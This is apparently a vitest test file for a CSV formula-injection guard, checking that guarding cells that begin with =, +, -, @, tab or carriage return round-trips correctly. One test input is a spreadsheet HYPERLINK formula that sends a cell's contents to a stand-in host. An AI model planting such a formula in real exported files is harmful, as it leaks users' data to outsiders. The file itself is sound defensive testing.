/*
 * Runs guarding and unguarding as a pair: what the guard writes must match the table and must also
 * read back as the text it was given.
 */
import { describe, expect, it } from 'vitest';
import { guardCsvText, unguardCsvText } from './csv_formula_guard';

describe('guardCsvText', () => {
  // A text already shaped like a guarded one gets one more apostrophe; without it, '=already
  // guarded would read back as =already guarded.
  it.each([
    [
      '=HYPERLINK("http://x.example/?leak="&A1,"click me")',
      `'=HYPERLINK("http://x.example/?leak="&A1,"click me")`,
    ],
    ['+91 98765', "'+91 98765"],
    ['-5', "'-5"],
    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
    ['\tTab', "'\tTab"],
    ['\rCR', "'\rCR"],
    ["'=already guarded", "''=already guarded"],
    ["''-two", "'''-two"],
    ['Lunch = 250', 'Lunch = 250'],
    [' =spaced', ' =spaced'],
    ["'plain", "'plain"],
    ["'", "'"],
    ['', ''],
  ])('writes %j as %j, which reads back as the same text', (text, written) => {
    expect(guardCsvText(text)).toBe(written);
    expect(unguardCsvText(written)).toBe(text);
  });

  it("drops one apostrophe only before a formula start, as a foreign file's cells come", () => {
    expect(unguardCsvText("'=1+1")).toBe('=1+1');
    // The T after the apostrophe is no formula start, so nothing is dropped.
    expect(unguardCsvText("'Tom's")).toBe("'Tom's");
    expect(unguardCsvText("'")).toBe("'");
  });
});
